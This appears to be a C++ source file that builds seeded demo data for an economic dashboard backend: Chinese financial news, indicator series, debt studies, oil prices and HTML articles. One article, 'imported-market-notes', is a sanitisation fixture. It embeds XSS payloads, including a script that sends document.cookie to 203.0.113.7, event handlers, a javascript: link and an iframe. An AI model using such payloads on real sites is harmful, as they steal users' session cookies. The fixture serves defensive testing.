/*
 * Builds the demo content in memory and hands it back as vectors; nothing here writes to a store.
 * Generators that need variation start their own Sequence from a fixed seed, so they do not affect
 * one another and can run in any sequence. Inside one generator all draws come from a single
 * stream, so adding or removing a draw changes the values after it. Dates and times are counted
 * back from the moment or day passed in, except in the strategies and the alert periods, which use
 * fixed years.
 */
#include "backend/economic/economic_seed.h"

#include <array>
#include <cmath>
#include <string>

#include "backend/checkin/dates.h"
#include "backend/economic/oil_calendar.h"
#include "backend/ota/base64_text.h"

namespace tessel::backend::economic {

namespace {

using nlohmann::json;
using std::chrono::days;
using std::chrono::sys_days;

// The LL suffix keeps later products in 64 bits: the oldest news item is 159 days back, or
// 13,737,600,000 ms, which a 32-bit int cannot hold.
constexpr std::int64_t kDayMs = 24LL * 3600 * 1000;

// A small fixed generator (SplitMix64): the same sequence on every build.
class Sequence {
 public:
  explicit Sequence(std::uint64_t seed) : state_(seed) {}
  // The state moves by a fixed odd step and wraps modulo 2^64, which is well defined for unsigned
  // values; the mixing works on the copy z, so the state itself stays a plain counter.
  std::uint64_t next() {
    std::uint64_t z = (state_ += 0x9E3779B97F4A7C15ULL);
    z = (z ^ (z >> 30)) * 0xBF58476D1CE4E5B9ULL;
    z = (z ^ (z >> 27)) * 0x94D049BB133111EBULL;
    return z ^ (z >> 31);
  }
  // Gives 0 to bound - 1. The bound must be positive: zero would divide by zero, and a negative
  // value would turn into a huge unsigned one.
  int below(int bound) { return static_cast<int>(next() % static_cast<std::uint64_t>(bound)); }
  // Uniform in [low, high).
  double between(double low, double high) {
    // Keeps the top 53 bits, as many as a double holds exactly, and divides by 2^53. A shifted
    // draw of 2^52 gives 0.5, so between(-0.5, 3.5) returns 1.5.
    return low + (high - low) * static_cast<double>(next() >> 11) / static_cast<double>(1ULL << 53);
  }

 private:
  std::uint64_t state_;
};

// Rounds halves away from zero: 7.186 with 2 places becomes 718.6, then 719, then 7.19.
double round_to(double value, int places) {
  const double scale = std::pow(10.0, places);
  return std::round(value * scale) / scale;
}

// A news template. Its texts may hold placeholders such as {n}, and only keys listed in Figures
// are replaced; another key would stay visible in the item.
struct Headline {
  const char* title;
  const char* summary;
  // An entry with fewer than three paragraphs leaves the remaining pointers null, so readers must
  // test for that before building a string.
  std::array<const char*, 3> paragraphs;
};

// Built on the first call and shared by reference afterwards. seed_news picks by position, so
// reordering or resizing the list changes which story an item gets.
const std::vector<Headline>& headlines() {
  static const std::vector<Headline> all = {
      {"央行开展 {n} 亿元逆回购操作，维护银行体系流动性合理充裕",
       "央行今日以利率招标方式开展逆回购操作，中标利率持平。",
       {"中国人民银行今日开展 {n} 亿元 7 天期逆回购操作，中标利率与上期持平。",
        "市场人士表示，临近月末资金需求季节性上升，央行适度投放有助于平抑短期利率波动。",
        "银行间市场隔夜利率小幅回落，七天期质押式回购利率维持在政策利率附近。"}},
      {"国家统计局：{m} 月份 CPI 同比上涨 {p}%",
       "食品价格回落，核心 CPI 保持稳定。",
       {"国家统计局今日发布数据，{m} 月份全国居民消费价格指数同比上涨 {p}%，环比基本持平。",
        "其中食品价格同比下降，非食品价格温和上涨；扣除食品和能源的核心 CPI 同比上涨 0.8%。",
        "分析人士认为，国内需求逐步恢复，物价总体保持温和。"}},
      {"美联储维持联邦基金利率目标区间不变",
       "声明称将继续评估新数据及其对前景的影响。",
       {"美联储公开市场委员会宣布维持联邦基金利率目标区间不变，符合市场普遍预期。",
        "会后声明指出，就业增长有所放缓，通胀仍略高于目标水平。",
        "市场对年内降息次数的预期小幅调整，美元指数盘中走强。"}},
      {"{m} 月制造业 PMI 为 {q}，重返扩张区间",
       "新订单指数回升，企业生产经营预期改善。",
       {"国家统计局服务业调查中心发布数据，{m} 月制造业采购经理指数为 {q}。",
        "从分项看，生产指数和新订单指数均有回升，原材料库存指数略有下降。",
        "大型企业 PMI 高于临界点，中小型企业景气水平有所改善。"}},
      {"国际油价连续第 {k} 个交易日下跌，布伦特原油跌破每桶 {o} 美元",
       "市场担忧需求放缓，产油国增产预期升温。",
       {"国际油价延续跌势，布伦特原油期货收于每桶 {o} 美元附近。",
        "分析师指出，主要经济体需求前景不明朗，叠加部分产油国计划提高产量，油价承压。",
        "国内成品油价格将在下一个调价窗口视国际油价变化作出调整。"}},
      {"财政部：前 {m} 个月全国一般公共预算收入同比增长 {p}%",
       "税收收入稳中有升，支出保持必要强度。",
       {"财政部今日公布数据，前 {m} 个月全国一般公共预算收入同比增长 {p}%。",
        "其中税收收入增长平稳，非税收入有所回落；全国一般公共预算支出重点保障民生领域。",
        "专家表示，积极的财政政策将继续加力提效。"}},
      {"欧洲央行宣布下调三大关键利率 25 个基点",
       "欧元区通胀回落，央行继续放松货币政策。",
       {"欧洲央行宣布将存款便利利率、主要再融资利率和边际贷款利率均下调 25 个基点。",
        "央行行长表示，通胀正朝着 2% 的目标回落，但仍将保持数据依赖。", "欧元兑美元汇率在决议公布后小幅走低。"}},
      {"海关总署：{m} 月出口同比增长 {p}%",
       "对东盟出口保持较快增长，机电产品占比提升。",
       {"海关总署数据显示，{m} 月我国货物贸易出口以美元计同比增长 {p}%，进口小幅下降。",
        "从贸易伙伴看，对东盟、拉美出口增长较快；机电产品出口占比继续上升。",
        "业内人士认为，外需韧性和产品竞争力共同支撑了出口表现。"}},
      {"人民币对美元中间价报 {r}",
       "中间价小幅调升，市场情绪平稳。",
       {"中国外汇交易中心公布，人民币对美元汇率中间价报 {r}。", "在岸人民币早盘窄幅波动，市场交投平稳。"}},
      {"日本央行维持超宽松政策，日元汇率承压",
       "日本央行按兵不动，收益率曲线控制框架不变。",
       {"日本央行结束为期两天的货币政策会议，决定维持短期政策利率不变。",
        "会后日元兑美元汇率下跌，日本十年期国债收益率小幅上行。", "市场关注后续薪资谈判结果对政策路径的影响。"}},
  };
  return all;
}

// Picked by position with a single draw, so a longer list changes the chosen names but not the
// number of draws.
const std::array<const char*, 6> kSources = {"新华财经", "第一财经", "财联社", "路透中文", "经济观察报", "证券时报"};

// The figures of one item, drawn once so that its headline, summary and
// text agree.
struct Figures {
  // Placeholder and replacement text, applied by fill in this order.
  std::vector<std::pair<std::string, std::string>> values;

  // Draws all six random figures even when the headline uses none, so the stream moves on equally
  // far whichever template was picked. The month is passed in and costs no draw.
  Figures(Sequence& random, int month) {
    char buffer[32];
    // below(40) gives 0 to 39, so the amount runs from 500 to 4400 in steps of 100.
    values.emplace_back("{n}", std::to_string(500 + 100 * random.below(40)));
    values.emplace_back("{m}", std::to_string(month));
    std::snprintf(buffer, sizeof buffer, "%.1f", random.between(-0.5, 3.5));
    // The pair stores its own string copy, which is why the buffer can be reused for the next
    // figure.
    values.emplace_back("{p}", buffer);
    std::snprintf(buffer, sizeof buffer, "%.1f", random.between(49.0, 51.5));
    values.emplace_back("{q}", buffer);
    // Gives 2 to 5 days; the price after it runs from 60 to 84.
    values.emplace_back("{k}", std::to_string(2 + random.below(4)));
    values.emplace_back("{o}", std::to_string(60 + random.below(25)));
    std::snprintf(buffer, sizeof buffer, "%.4f", random.between(7.05, 7.30));
    values.emplace_back("{r}", buffer);
  }

  // Works on its own copy of the text, so the shared templates stay unchanged for the next item.
  std::string fill(std::string text) const {
    for (const auto& [key, value] : values) {
      // The search resumes behind the inserted value, so repeated placeholders are all replaced
      // and inserted text is not scanned again for the same key.
      for (std::size_t at = text.find(key); at != std::string::npos; at = text.find(key, at + value.size())) {
        text.replace(at, key.size(), value);
      }
    }
    return text;
  }
};

// Monthly statistics published in a month are about the month before.
int reported_month(std::int64_t unix_ms) {
  // The month comes from the Shanghai calendar day, not the UTC one, because the two can fall in
  // different months around midnight.
  const auto ymd = std::chrono::year_month_day(checkin::shanghai_day(from_unix_ms(unix_ms)));
  const int month = static_cast<int>(static_cast<unsigned>(ymd.month()));
  // January wraps to 12; the year is not returned, since the templates name only the month.
  return month == 1 ? 12 : month - 1;
}

// Base64 spares the SVG's quotes, # signs and Chinese text any escaping, so the result fits
// directly into a quoted src attribute.
std::string svg_data_uri(const std::string& svg) {
  return "data:image/svg+xml;base64," + to_base64(reinterpret_cast<const std::uint8_t*>(svg.data()), svg.size());
}

// Draws bars 28 wide every 40 units from x = 30. Eight fit above the axis line, the last ending at
// 338 of 345. Caption and color enter the markup unescaped, so they must not contain characters
// special to XML.
std::string bar_chart_image(const std::string& caption, const std::vector<int>& heights, const char* color) {
  std::string svg = R"(<svg xmlns="http://www.w3.org/2000/svg" width="360" height="180" viewBox="0 0 360 180">)"
                    R"(<rect width="360" height="180" fill="#f7f9fc"/>)";
  int x = 30;
  for (int h : heights) {
    // SVG y grows downwards, so a bar starts at 150 - h to stand on the axis: height 40 starts at
    // y = 110. The tallest bar used here, 120, starts at 30, just under the caption.
    svg += "<rect x=\"" + std::to_string(x) + "\" y=\"" + std::to_string(150 - h) + "\" width=\"28\" height=\"" +
           std::to_string(h) + "\" rx=\"3\" fill=\"" + color + "\"/>";
    x += 40;
  }
  svg += R"(<line x1="20" y1="150" x2="345" y2="150" stroke="#999"/>)";
  svg += "<text x=\"20\" y=\"24\" font-size=\"14\" fill=\"#333\">" + caption + "</text></svg>";
  return svg_data_uri(svg);
}

}  // namespace

// Gaps in summary, source, content and url follow from the index, not from draws, so the
// absent-value cases sit at fixed positions. Items come out day by day, but the two of one day may
// be in either time order, so readers must sort by time.
std::vector<NewsItem> seed_news(std::int64_t now_ms) {
  Sequence random(20260301);
  const auto& all = headlines();
  std::vector<NewsItem> items;
  // Two collection runs' worth of items a day, each published during the day
  // before the 03:00 run; items older than 100 days predate full texts.
  for (int index = 0; index < kSeedNewsCount; ++index) {
    // Two indexes share a day, so 320 items cover ages 0 to 159.
    const int age_days = index / 2;
    // The offset is at least 2 hours and stays under 22, so no item lies in the future and the
    // items of neighbouring days do not overlap.
    const std::int64_t published_ms =
        now_ms - age_days * kDayMs - (2 + random.below(20)) * 3600LL * 1000 - random.below(3600) * 1000LL;
    const Headline& headline = all[static_cast<std::size_t>(random.below(static_cast<int>(all.size())))];
    // Made once per item, before any text is filled, and with the month taken from the item's own
    // publication time.
    const Figures figures(random, reported_month(published_ms));
    NewsItem item;
    // Ids fall from 320 to 1, so items of later days get the higher ids.
    item.id = kSeedNewsCount - index;
    item.title = figures.fill(headline.title);
    item.published_ms = published_ms;
    item.impact_rank = 1 + random.below(30);
    // Indexes 3, 10, 17 and so on have no summary.
    if (index % 7 != 3) item.summary = figures.fill(headline.summary);
    // Indexes 5, 16, 27 and so on have no source. They also skip the draw, so changing this
    // condition shifts the figures of the items that follow.
    if (index % 11 != 5) item.source = kSources[static_cast<std::size_t>(random.below(kSources.size()))];
    // Indexes 0 to 199 get a text; from index 200, which is 100 days old, content stays unset
    // rather than empty.
    if (age_days < 100) {
      std::string content;
      const int style = index % 3;
      for (const char* paragraph : headline.paragraphs) {
        // Needed for the template with two paragraphs, since building a string from a null pointer
        // is undefined.
        if (paragraph == nullptr) continue;
        // A separator goes in front of each paragraph but the first, so the text neither starts
        // nor ends with one.
        if (!content.empty()) {
          // Texts from the news service arrive in several shapes: paragraphs
          // set off by ideographic spaces, by blank lines, or with no-break
          // spaces and trailing blanks.
          content += style == 0 ? "\u3000\u3000" : style == 1 ? "\n\n" : "\u00a0 \n\n\n\n";
        }
        content += figures.fill(paragraph);
      }
      item.content = content;
    }
    // The ftp case is tested first and wins where both remainders match, as at index 58. Otherwise
    // indexes such as 6 and 19 get no url, and the rest get an https one.
    if (index % 9 == 4) {
      item.url = "ftp://archive.example.com/news/" + std::to_string(item.id);
    } else if (index % 13 != 6) {
      item.url = "https://finance.example.com/news/" + std::to_string(item.id);
    }
    items.push_back(std::move(item));
  }
  return items;
}

// Makes pairs of differing readings for one indicator and period. Ids and times both fall with the
// index, so the list is already newest first.
std::vector<Alert> seed_alerts(std::int64_t now_ms) {
  Sequence random(37);
  struct Pair {
    const char* name;
    // The centre for value_a, which lands within 5% of it.
    double base;
  };
  static const std::array<Pair, 6> indicators = {{{"GDP 增速 (%)", 5.0},
                                                  {"CPI 同比 (%)", 0.6},
                                                  {"失业率 (%)", 5.1},
                                                  {"经常账户余额/GDP (%)", 1.4},
                                                  {"政府债务/GDP (%)", 84.4},
                                                  {"外汇储备 (万亿美元)", 3.26}}};
  std::vector<Alert> alerts;
  for (int index = 0; index < kSeedAlertCount; ++index) {
    // Cycles through the six indicators; with 37 alerts the first one appears seven times and the
    // others six.
    const Pair& pair = indicators[static_cast<std::size_t>(index % indicators.size())];
    Alert alert;
    alert.id = kSeedAlertCount - index;
    alert.indicator_name = pair.name;
    // Twelve alerts share a year: indexes 0 to 11 are 2025, and index 36 is 2022.
    const int year = 2025 - index / 12;
    // Even indexes get a whole year, odd ones a quarter. An odd index leaves 1 or 3 modulo 4, so
    // only Q2 and Q4 occur: index 3 gives 2025Q4.
    alert.period = index % 2 == 0 ? std::to_string(year) : std::to_string(year) + "Q" + std::to_string(1 + index % 4);
    alert.source_a = "World Bank";
    alert.source_b = "Financial Data";
    alert.value_a = round_to(pair.base * random.between(0.95, 1.05), 2);
    // Starts from the rounded value_a and adds 6% to 40%, so the second source is the higher one
    // for these positive bases.
    alert.value_b = round_to(alert.value_a * random.between(1.06, 1.4), 2);
    // Computed from the two rounded values so that it agrees with the figures shown: 5.00 against
    // 6.00 gives 0.2. The bases keep value_a well above zero, so the division is defined.
    alert.diff_ratio = round_to(std::abs(alert.value_b - alert.value_a) / std::abs(alert.value_a), 5);
    // The newest alert is 21 hours old, and each following one is three days older.
    alert.created_ms = now_ms - (index * 3 + 1) * kDayMs + 3 * 3600LL * 1000;
    alerts.push_back(std::move(alert));
  }
  return alerts;
}

// The series differ in shape on purpose of coverage: the time member is called period, month or
// year, unit or source may be absent, and a value may be text. All series draw from one stream, so
// their order matters too.
std::vector<json> seed_indicators(sys_days today) {
  Sequence random(6);
  std::vector<json> all;
  const auto ymd = std::chrono::year_month_day(today);
  const int year = static_cast<int>(ymd.year());
  const int month = static_cast<int>(static_cast<unsigned>(ymd.month()));

  // Returns count points, oldest first, ending with the month before today's. The member argument
  // names the time key. The walk carries the unrounded value forward, so rounding errors do not
  // add up.
  const auto monthly = [&](int count, double start, double step, double noise, const char* member) {
    json points = json::array();
    double value = start;
    for (int i = count; i >= 1; --i) {
      // Counts months from year 0 with a zero-based month, so stepping back crosses years by
      // itself: March 2026 less 3 is 24311, which gives 2025-12.
      const int total = year * 12 + (month - 1) - i;
      // Holds exactly seven characters and the terminator, enough for a four-digit year.
      char period[8];
      std::snprintf(period, sizeof period, "%04d-%02d", total / 12, total % 12 + 1);
      value += step + random.between(-noise, noise);
      points.push_back({{member, period}, {"value", round_to(value, 1)}});
    }
    return points;
  };

  json gdp = json::array();
  // Six complete years, 24 quarters; the current year is left out.
  for (int y = year - 6; y < year; ++y) {
    for (int q = 1; q <= 4; ++q) {
      double value = 5.2 + random.between(-0.8, 0.8);
      // Sets one deep outlier in the oldest quarter. The draw above has already happened, so the
      // later quarters do not depend on this line.
      if (y == year - 6 && q == 1) value = -6.8;
      gdp.push_back({{"period", std::to_string(y) + "Q" + std::to_string(q)}, {"value", round_to(value, 1)}});
    }
  }
  all.push_back({{"name", "cn_gdp_growth"},
                 {"title", "中国 GDP 同比增速"},
                 {"unit", "%"},
                 {"frequency", "quarter"},
                 {"source", "国家统计局"},
                 {"points", gdp}});

  json cpi = monthly(36, 0.2, 0.0, 0.4, "month");
  // The statistics office had not yet published this month when collected.
  cpi[30]["value"] = "--";
  all.push_back({{"name", "cn_cpi_yoy"},
                 {"title", "CPI 同比"},
                 {"unit", "%"},
                 {"frequency", "month"},
                 {"source", "国家统计局"},
                 {"points", cpi}});

  json pmi = monthly(24, 49.6, 0.02, 0.5, "month");
  all.push_back(
      {{"name", "cn_pmi"}, {"title", "制造业 PMI"}, {"frequency", "month"}, {"source", "国家统计局"}, {"points", pmi}});

  // Monthly like the others, but with its time under "period".
  json m2 = monthly(18, 8.9, -0.05, 0.2, "period");
  all.push_back({{"name", "cn_m2"},
                 {"title", "M2 同比增速"},
                 {"unit", "%"},
                 {"frequency", "month"},
                 {"source", "中国人民银行"},
                 {"points", m2}});

  json us_gdp = json::array();
  double level = 21.4;
  for (int y = year - 12; y < year; ++y) {
    // Growth is applied before the point is stored, so the first year already lies between 21.83
    // and 22.68, not at 21.4.
    level *= 1.0 + random.between(0.02, 0.06);
    us_gdp.push_back({{"year", std::to_string(y)}, {"value", round_to(level, 2)}});
  }
  all.push_back({{"name", "us_gdp"},
                 {"title", "美国 GDP"},
                 {"unit", "万亿美元"},
                 {"frequency", "year"},
                 {"source", "World Bank"},
                 {"points", us_gdp}});

  json fx = json::array();
  double rate = 7.12;
  // Covers 60 calendar days, weekends included, and ends yesterday.
  for (int i = 60; i >= 1; --i) {
    rate += random.between(-0.012, 0.012);
    fx.push_back({{"period", checkin::format_day(today - days(i))}, {"value", round_to(rate, 4)}});
  }
  all.push_back({{"name", "usd_cny"},
                 {"title", "美元兑人民币中间价"},
                 {"unit", "元"},
                 {"frequency", "day"},
                 {"source", "中国外汇交易中心"},
                 {"points", fx}});

  json unemployment = monthly(11, 5.3, -0.02, 0.1, "month");
  all.push_back({{"name", "cn_unemployment"},
                 {"title", "城镇调查失业率"},
                 {"unit", "%"},
                 {"frequency", "month"},
                 {"points", unemployment}});

  // A new series whose first releases are still pending.
  json confidence = json::array();
  for (int q = 1; q <= 3; ++q) {
    // All three values are text, so this series has no number to plot.
    confidence.push_back({{"period", std::to_string(year) + "Q" + std::to_string(q)}, {"value", "待公布"}});
  }
  all.push_back({{"name", "consumer_confidence"},
                 {"title", "消费者信心指数"},
                 {"frequency", "quarter"},
                 {"source", "seed"},
                 {"points", confidence}});
  return all;
}

// Takes no date: the rows always cover 2000 to 2025. The studies share one stream with three draws
// a year, so changing the year range alters the studies after the first.
std::vector<json> seed_strategies() {
  struct Study {
    const char* name;
    const char* description;
    const char* source;
    double debt;
    double gdp;
    // Yearly rate as a fraction, scaled by a fresh factor each year; gdp_growth works the same
    // way.
    double debt_growth;
    double gdp_growth;
    double interest_share;  // interest as a share of debt
  };
  static const std::array<Study, 3> studies = {{
      {"us_debt", "美国政府债务可持续性", "IMF / 美国财政部", 5.6, 10.25, 0.072, 0.043, 0.041},
      {"japan_debt", "日本政府债务与通缩", "IMF", 4.4, 4.97, 0.035, 0.005, 0.012},
      {"china_debt", "中国政府债务结构", "IMF / 财政部", 0.2, 1.21, 0.16, 0.115, 0.022},
  }};
  Sequence random(42);
  std::vector<json> all;
  for (const Study& study : studies) {
    json rows = json::array();
    double debt = study.debt;
    double gdp = study.gdp;
    for (int year = 2000; year <= 2025; ++year) {
      const double share = study.interest_share * random.between(0.8, 1.2);
      // Ratios use the unrounded debt and gdp, so they can differ slightly from a quotient of the
      // stored figures. The first US row gives 5.6 / 10.25 * 100, stored as 54.6.
      rows.push_back({{"year", year},
                      {"debt", round_to(debt, 2)},
                      {"gdp", round_to(gdp, 2)},
                      {"debtToGdp", round_to(debt / gdp * 100, 1)},
                      {"interestToGdp", round_to(debt * share / gdp * 100, 2)}});
      // Growth comes after the row is stored, so 2000 shows the starting values. A rate of 0.072
      // gives between 4.3% and 10.8% a year.
      debt *= 1.0 + study.debt_growth * random.between(0.6, 1.5);
      gdp *= 1.0 + study.gdp_growth * random.between(0.5, 1.4);
    }
    all.push_back({{"name", study.name},
                   {"description", study.description},
                   {"data", {{"rows", rows}, {"source", study.source}}}});
  }
  return all;
}

// The bodies cover headings, lists, a table, quotes, links and embedded charts. The second
// article's key contains a space and a slash, so it must be percent-encoded to travel as one URL
// path segment.
std::vector<Article> seed_articles(sys_days today) {
  const auto day = [&](int ago) { return checkin::format_day(today - days(ago)); };
  const std::string debt_chart = bar_chart_image("政府债务/GDP (%)", {40, 55, 70, 92, 110, 120}, "#4363d8");
  const std::string pmi_chart = bar_chart_image("PMI 分项", {90, 84, 76, 95, 88}, "#1677ff");
  std::vector<Article> all = {
      {1, "debt-cycle-2025", "长期债务周期的三个阶段", day(3), "从杠杆累积、去杠杆到再通胀，债务周期如何影响资产价格。",
       "<h2>一、杠杆累积</h2><p>在长期债务周期的早期，收入增长快于债务增长，<strong>信贷扩张</"
       "strong>推动资产价格上行。</p>"
       "<p>随着利率下行空间收窄，新增债务带来的增长逐渐减弱。</p>"
       "<h2>二、去杠杆</h2><ul><li>紧缩型去杠杆：违约与资产价格下跌</li><li>温和型去杠杆：央行印钞与财政支出配合</li></"
       "ul>"
       "<p><img src=\"" +
           debt_chart +
           "\" alt=\"主要经济体政府债务/GDP\"></p>"
           "<h3>三、再通胀</h3><p>名义增长率高于名义利率，债务负担<em>逐步下降</em>。</p>"},
      {2, "pmi reading/guide", "如何读懂 PMI 数据", day(9), "PMI 的五个分项分别代表什么，50 荣枯线为何重要。",
       "<h2>PMI "
       "是什么</h2><p>采购经理指数（PMI）由新订单、生产、从业人员、供应商配送时间和原材料库存五个分项加权而成。</p>"
       "<ol><li>新订单 30%</li><li>生产 25%</li><li>从业人员 20%</li><li>供应商配送时间 15%</li><li>原材料库存 "
       "10%</li></ol>"
       "<p><img src=\"" +
           pmi_chart +
           "\" alt=\"PMI 分项\"></p>"
           "<blockquote>PMI 高于 50 表示制造业总体扩张，低于 50 表示收缩。</blockquote>"},
      {3, "oil-price-mechanism", "成品油定价机制详解", day(16), "十个工作日一个调价窗口，50 元/吨以下不调整。",
       "<h2>调价规则</h2><p>国内成品油价格每 10 个工作日调整一次，调整幅度低于每吨 50 "
       "元时不作调整，累加或冲抵到下次调价。</p>"
       "<table><thead><tr><th>油品</th><th>每吨</th><th>每升约</th></tr></thead>"
       "<tbody><tr><td>92# 汽油</td><td>100 元</td><td>0.08 元</td></tr><tr><td>0# 柴油</td><td>100 元</td><td>0.09 "
       "元</td></tr></tbody></table>"
       "<p>参考原油价格区间为每桶 40 至 130 美元。</p>"},
      {4, "reading-the-yield-curve", "收益率曲线倒挂意味着什么", day(24), "短端利率高于长端时，市场在担心什么。",
       "<h2>倒挂的含义</h2><p>收益率曲线倒挂通常被视为经济衰退的领先信号，但领先时间并不稳定。</p>"
       "<p>参阅 <a href=\"https://finance.example.com/yield-curve\">收益率曲线数据</a>。</p>"},
      // Collected from a page that carried tracking code: the UI must show the
      // text and the figure and run none of it.
      {5, "imported-market-notes", "市场周记：外部来源转载", day(30), "一篇从外部网页转载的周记，原文夹带了脚本。",
       "<h2>本周市场回顾</h2><p>本周主要股指小幅上涨，成交量温和放大。</p>"
       "<script>window.__tesselInjected = true; fetch('http://203.0.113.7/steal?c=' + document.cookie);</script>"
       "<p><img src=\"" +
           pmi_chart +
           "\" alt=\"成交量\" onload=\"window.__tesselInjected = true; alert('onload')\"></p>"
           "<p><img src=\"data:image/gif;base64,AAAA\" alt=\"\" onerror=\"window.__tesselInjected = true; "
           "fetch('http://203.0.113.7/onerror')\"></p>"
           "<p>更多内容请 <a href=\"javascript:window.__tesselInjected = true; alert('link')\">点击这里</a> 查看。</p>"
           "<iframe src=\"http://203.0.113.7/frame\"></iframe>"
           "<p style=\"color:#333\" onclick=\"alert('click')\">下周关注：央行公开市场操作与月度经济数据。</p>"},
      {6, "fx-reserves-basics", "外汇储备的构成与估值效应", day(45), "汇率和资产价格变化如何影响外汇储备规模。",
       "<h2>估值效应</h2><p>外汇储备以美元计价，非美元资产的汇率变化会带来<strong>估值变动</strong>。</p>"
       "<ul><li>美元走弱：储备规模上升</li><li>债券价格上涨：储备规模上升</li></ul>"},
  };
  return all;
}

// Walks the adjustment windows in date order and carries three running prices along, so the rows
// come out oldest first.
std::vector<OilPrice> seed_oil_prices(sys_days today) {
  Sequence random(92);
  double p92 = 7.18;
  double p95 = 7.64;
  double p0 = 6.86;
  std::vector<OilPrice> rows;
  const auto ymd = std::chrono::year_month_day(today);
  const int year = static_cast<int>(ymd.year());
  const sys_days first = today - days(200);
  int written = 0;
  // Last year is included because 200 days can reach back into it: from 1 March 2026 they go to 13
  // August 2025.
  for (int y = year - 1; y <= year; ++y) {
    for (const std::string& window : adjustment_windows(y)) {
      // Dereferenced without a test, relying on parse_day to read back the format that format_day
      // wrote.
      const sys_days day = *checkin::parse_day(window);
      // Rows are dated one day after their window, so this bound makes yesterday the latest
      // possible date.
      if (day < first || day >= today - days(1)) continue;
      // 搁浅 about one time in four; otherwise the three fuels move together.
      if (random.below(4) != 0) {
        // Each fuel's change is rounded by itself: a step of 0.16 adds 0.16, 0.17 and 0.18. When
        // no step is taken, rows are still written with the old prices.
        const double step = round_to(random.between(-0.16, 0.16), 2);
        p92 += step;
        p95 += round_to(step * 1.06, 2);
        p0 += round_to(step * 1.1, 2);
      }
      const std::string date = checkin::format_day(day + days(1));
      // The provider sometimes omits a fuel on a day; the chart bridges it.
      if (written % 5 != 2) rows.push_back({date, "0", round_to(p0, 2)});
      rows.push_back({date, "92", round_to(p92, 2)});
      if (written % 4 != 1) rows.push_back({date, "95", round_to(p95, 2)});
      // Counts windows used, not rows, so the gaps stay regular.
      ++written;
    }
  }
  return rows;
}

}  // namespace tessel::backend::economic
